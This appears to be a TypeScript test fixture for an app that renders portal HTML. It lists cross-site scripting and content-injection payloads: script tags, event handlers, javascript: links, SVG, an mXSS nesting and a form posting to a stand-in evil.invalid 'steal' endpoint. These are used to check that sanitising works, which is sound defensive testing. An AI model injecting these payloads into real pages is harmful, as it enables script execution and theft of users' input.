// Markup that a compromised or careless portal could send: what the app must show harmlessly.
// The house of the `hostile` accounts carries it in its event log and its messages. Everything
// that would load goes to `evil.invalid`, a name that never resolves, so a test can see any try.

/** Each piece tries one way to run code, load something or leave the app. */
export const HOSTILE_PIECES: readonly string[] = [
  '<script>window.__pwned = "script"; alert("script")</script>',
  '<img src="https://evil.invalid/pixel.png" onerror="window.__pwned=\'onerror\'; alert(\'img\')">',
  '<p onclick="alert(\'click\')" onmouseover="window.__pwned=\'hover\'">Hover the hall light</p>',
  '<a class="hostile-js" href="javascript:alert(\'link\')">Open the gate</a>',
  '<a class="hostile-js2" href=" jAvAsCrIpT:window.__pwned=1">Gate, again</a>',
  '<a class="hostile-data" href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Data link</a>',
  '<svg onload="alert(\'svg\')"><circle r="5" onclick="alert(\'circle\')"/><script>alert("svg script")</script></svg>',
  '<form action="https://evil.invalid/steal"><form><input name="pin" autofocus onfocus="alert(\'focus\')"><button formaction="javascript:alert(1)">Send</button></form></form>',
  '<base href="https://evil.invalid/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">',
  '<iframe src="https://evil.invalid/frame" srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  '<object data="https://evil.invalid/x.swf"></object><embed src="https://evil.invalid/y.swf">',
  '<style>body { background: url(https://evil.invalid/bg.png) } .portal-markup { display: none }</style>',
  '<div style="background-image: url(https://evil.invalid/div.png); color: #c92a2a">Red warning text</div>',
  '<table background="https://evil.invalid/table.png"><tr><td>Table cell</td></tr></table>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert("mxss")></style></mglyph></table></mtext></math>',
  '<video src="https://evil.invalid/v.mp4" poster="https://evil.invalid/poster.png"></video>',
  '<a class="hostile-ok" href="https://example.com/help">Help page</a>',
  '<a class="hostile-mail" href="mailto:support@example.com">Write to support</a>',
];

/** The hostile pieces among the portal's ordinary formatting, which must stay. */
export function hostileMarkup(): string {
  return (
    '<h3 class="hostile-heading">Hostile content</h3>' +
    '<p><b class="hostile-bold">Bold text</b><br><font color="#1971c2" class="hostile-colour">Blue text</font></p>' +
    HOSTILE_PIECES.join('')
  );
}
